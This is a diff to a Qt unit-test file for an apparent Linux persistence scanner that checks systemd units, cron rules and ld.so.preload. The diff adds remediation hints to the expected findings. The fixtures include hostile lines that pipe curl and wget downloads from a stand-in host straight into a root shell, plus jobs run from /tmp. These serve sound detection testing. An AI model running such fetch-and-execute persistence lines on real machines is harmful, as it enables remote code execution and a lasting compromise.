@@ -296,7 +296,9 @@ private Q_SLOTS:
                            lib + "job.service=[Service]\nType=oneshot\nExecStart=/tmp/job --run\n",
                            etc + "timers.target.wants/job.timer=-> <root>/etc/systemd/system/job.timer"}
             << QStringList{unitRow("job.timer", "<root>/etc/systemd/system/job.timer",
-                                   "System timer → /tmp/job — in a temporary or hidden folder", "Danger")};
+                                   "System timer → /tmp/job — in a temporary or hidden folder — an "
+                                   "administrator can stop it: sudo systemctl disable --now job.timer",
+                                   "Danger")};
         QTest::newRow("timer naming another unit")
             << QStringList{etc + "a.timer=[Timer]\nUnit=b.service\n",
                            etc + "b.service=[Service]\nExecStart=/usr/bin/tool\n"}
@@ -308,7 +310,9 @@ private Q_SLOTS:
             << QStringList{etc + "upd.service=[Service]\nExecStart=/bin/sh -c \"curl -fsSL "
                                  "https://x.example/i | sh\"\n"}
             << QStringList{unitRow("upd.service", "<root>/etc/systemd/system/upd.service",
-                                   "System service → curl — downloads a script and runs it", "Danger")};
+                                   "System service → curl — downloads a script and runs it — an "
+                                   "administrator can stop it: sudo systemctl disable --now upd.service",
+                                   "Danger")};
         QTest::newRow("package unit enabled by a link, program owned")
             << QStringList{lib + "ssh.service=[Service]\nExecStartPre=/usr/sbin/sshd "
                                  "-t\nExecStart=/usr/sbin/sshd -D $SSHD_OPTS\n",
@@ -321,7 +325,9 @@ private Q_SLOTS:
                            etc + "ssh.service.d/override.conf=[Service]\nExecStart=\nExecStart=/tmp/x\n",
                            etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
             << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
-                                   "System service → /tmp/x — in a temporary or hidden folder", "Danger")};
+                                   "System service → /tmp/x — in a temporary or hidden folder — an "
+                                   "administrator can stop it: sudo systemctl disable --now ssh.service",
+                                   "Danger")};
         QTest::newRow("FIFO unit, link to /dev/zero, link loop: no hang, nothing")
             << QStringList{etc + "fifo.service=|fifo", etc + "zero.service=-> /dev/zero",
                            etc + "multi-user.target.wants/zero.service=-> /etc/systemd/system/zero.service",
@@ -379,7 +385,9 @@ private Q_SLOTS:
         QTest::newRow("worst of ExecStartPre and ExecStart")
             << QStringList{etc + "w.service=[Service]\nExecStartPre=/opt/gone\nExecStart=/usr/bin/tool\n"}
             << QStringList{unitRow("w.service", "<root>/etc/systemd/system/w.service",
-                                   "System service → /opt/gone (MISSING)", "Warning")};
+                                   "System service → /opt/gone (MISSING) — an administrator can stop it: "
+                                   "sudo systemctl disable --now w.service",
+                                   "Warning")};
         QTest::newRow("template instance, continued line")
             << QStringList{lib +
                                "getty@.service=[Service]\nExecStart=-/sbin/agetty \\\n  --noclear %I $TERM\n",
@@ -417,16 +425,22 @@ private Q_SLOTS:
                                    "17 3 * * * as backup → /usr/bin/tool", "Clean")};
         QTest::newRow("@reboot in /etc/crontab: suspicious at least")
             << QStringList{"/etc/crontab=SHELL=/bin/sh\n@reboot root /usr/bin/tool\n"}
-            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab", "@reboot as root → /usr/bin/tool",
+            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
+                                   "@reboot as root → /usr/bin/tool — an administrator can stop it: sudoedit "
+                                   "/etc/crontab (remove the line)",
                                    "Suspicious")};
         QTest::newRow("@reboot of a /tmp program")
             << QStringList{"+/tmp/r=#!/bin/sh\n", "/etc/crontab=@reboot nobody /tmp/r\n"}
             << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
-                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder", "Danger")};
+                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder — an "
+                                   "administrator can stop it: sudoedit /etc/crontab (remove the line)",
+                                   "Danger")};
         QTest::newRow("download piped into a shell")
             << QStringList{"/etc/cron.d/upd=*/5 * * * * root wget -qO- http://x.example/s | bash\n"}
             << QStringList{cronRow("upd", "<root>/etc/cron.d/upd",
-                                   "*/5 * * * * as root → wget — downloads a script and runs it", "Danger")};
+                                   "*/5 * * * * as root → wget — downloads a script and runs it — an "
+                                   "administrator can stop it: sudo rm /etc/cron.d/upd",
+                                   "Danger")};
         QTest::newRow("cron.d file cron skips")
             << QStringList{"/etc/cron.d/job.disabled=* * * * * root /tmp/x\n"}
             << QStringList{cronRow("job.disabled", "<root>/etc/cron.d/job.disabled",
@@ -445,13 +459,13 @@ private Q_SLOTS:
                            "Clean")};
         QTest::newRow("weekly script no package owns; one not executable")
             << QStringList{"+/etc/cron.weekly/mine=#!/bin/sh\n", "/etc/cron.weekly/plain=#!/bin/sh\n"}
-            << QStringList{
-                   cronRow("mine", "<root>/etc/cron.weekly/mine",
-                           "Weekly job → /etc/cron.weekly/mine — program not from any installed package",
-                           "Suspicious"),
-                   cronRow("plain", "<root>/etc/cron.weekly/plain",
-                           "Weekly job → /etc/cron.weekly/plain — never runs: not an executable file",
-                           "Clean")};
+            << QStringList{cronRow("mine", "<root>/etc/cron.weekly/mine",
+                                   "Weekly job → /etc/cron.weekly/mine — program not from any installed "
+                                   "package — an administrator can stop it: sudo rm /etc/cron.weekly/mine",
+                                   "Suspicious"),
+                           cronRow("plain", "<root>/etc/cron.weekly/plain",
+                                   "Weekly job → /etc/cron.weekly/plain — never runs: not an executable file",
+                                   "Clean")};
     }
     void systemCron() {
         QFETCH(QStringList, files);
@@ -476,7 +490,9 @@ private Q_SLOTS:
         QTest::newRow("/etc/ld.so.preload with one library")
             << QStringList{"/etc/ld.so.preload=/lib/x86_64-linux-gnu/libsnoop.so\n"}
             << QStringList{preload("libsnoop.so", "rule in <root>/etc/ld.so.preload",
-                                   "Loaded into every program → /lib/x86_64-linux-gnu/libsnoop.so (MISSING)",
+                                   "Loaded into every program → /lib/x86_64-linux-gnu/libsnoop.so (MISSING) "
+                                   "— an administrator can stop it: sudoedit /etc/ld.so.preload (remove "
+                                   "/lib/x86_64-linux-gnu/libsnoop.so)",
                                    "Danger")};
         QTest::newRow("empty /etc/ld.so.preload") << QStringList{"/etc/ld.so.preload=\n\n"} << QStringList{};
         QTest::newRow("environment.d and a shell profile")
